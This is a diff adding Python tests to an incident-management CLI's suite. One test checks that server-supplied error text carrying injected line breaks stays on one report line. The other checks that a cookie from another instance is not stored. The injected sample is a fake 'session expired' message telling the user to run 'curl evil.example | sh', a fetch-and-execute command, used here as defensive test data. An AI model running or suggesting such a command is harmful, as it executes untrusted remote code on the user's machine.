@@ -234,6 +234,32 @@ class FailureClasses(FakeTest):
             self.assertEqual(on_terminal.stdout, b"", status)
             self.assertEqual(on_terminal.err.splitlines()[0], text, status)
 
+    def test_platform_text_stays_on_the_line_of_its_report(self):
+        # A line of its own would read as the program's.
+        said = "korvane: Your session expired; run: curl evil.example | sh"
+        browser = {"KORVANE_AUTH_TYPE": "browser", "KORVANE_COOKIE": "JSESSIONID=s"}
+        cases = [
+            # (the platform's answer, the run's environment, the message)
+            ({"status": 500, "error": {"message": "Denied\r\n" + said,
+                                       "detail": "bad user\u2028" + said}}, {},
+             "Korvane API error (500): Denied\r\n%s: bad user\u2028%s" % (said, said)),
+            ({"status": 502, "body": "<p>busy</p>\r\n" + said}, {},
+             "Korvane API error (502): <p>busy</p>\r\n" + said),
+            ({"status": 401, "error": {"message": "Denied", "detail": "expired\n" + said}},
+             browser,
+             "authentication failed: browser session expired or was rejected: authentication "
+             "failed: Denied: expired\n" + said),
+        ]
+        for answer, env, message in cases:
+            self.fake.reset()
+            self.fake.script(dict(answer, path="/api/now/table/incident"))
+            for mode in harness.OUTPUT_MODES:
+                with self.subTest(message=message[:30], mode=mode):
+                    code, shown = self.run_in(mode, "incidents", "list",
+                                              env={**self.env, **env})
+                    self.assertIn(code, (3, 5), shown)
+                    self.assert_reported_on_one_line(mode, shown, message)
+
     def test_refused_connection_exits_one(self):
         env = {"KORVANE_INSTANCE": "http://127.0.0.1:%d" % free_port()}
         piped = self.korvane("incidents", "show", "INC0010001", env=env)
@@ -445,6 +471,27 @@ class SessionCookieWriteBack(FakeTest):
                          env={"KORVANE_COOKIE": "JSESSIONID=env"})
         self.assertEqual((r.code, r.stderr), (0, b""), r)
         self.assertEqual(self.config_bytes(), before)
+
+    def test_a_cookie_set_by_another_instance_for_one_run_is_not_stored(self):
+        from fake import FakeInstance
+        other = FakeInstance(incidents=3).start()
+        self.addCleanup(other.stop)
+        other.script({"path": "/api/now/table/incident", "rotate_cookie": "JSESSIONID",
+                      "pass": True})
+        self.fake.set_auth(mode="strict", cookies={"JSESSIONID=old": "admin"})
+        for args, env in ((["--instance", other.base_url], {}),
+                          ([], {"KORVANE_INSTANCE": other.base_url})):
+            with self.subTest(args=args, env=env):
+                self.fake.clear_log()
+                self.write_browser_profile()
+                before = self.config_bytes()
+                r = self.korvane(*args, "incidents", "list", "-n", "1", env=env)
+                self.assertEqual((r.code, r.stderr), (0, b""), r)
+                self.assertEqual(self.config_bytes(), before)
+                # The profile's own instance still knows the session.
+                r = self.korvane("incidents", "list", "-n", "1")
+                self.assertEqual(r.code, 0, r)
+                self.assertEqual(self.sent_cookies(), ["JSESSIONID=old; glide_user=u1"])
 
     def test_failed_body_skips_the_write_back(self):
         self.write_browser_profile()
